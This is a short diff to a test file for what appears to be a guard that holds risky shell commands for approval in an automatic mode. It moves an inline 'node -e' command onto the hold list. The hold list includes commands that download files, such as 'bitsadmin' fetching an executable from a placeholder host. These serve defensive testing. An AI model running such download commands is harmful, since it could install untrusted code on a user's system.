@@ -54,7 +54,6 @@ describe("risky shell commands in auto", () => {
     "python script.py",
     "ls -ln",
     "npm test 2>&1",
-    'node -e "[1].map(x=>x)"',
     'dir | find "x"',
     "echo ok > /dev/null",
     "dir > nul",
@@ -147,6 +146,8 @@ describe("risky shell commands in auto", () => {
     "git clone https://example.invalid/x",
     "bitsadmin /transfer j http://x c:\\a.exe",
     "Start-BitsTransfer -Source http://x",
+    // Inline code may do anything, so it waits however harmless it looks.
+    'node -e "[1].map(x=>x)"',
   ])("waits: %j", (command) => {
     expect(waits(command)).toBe(true);
   });
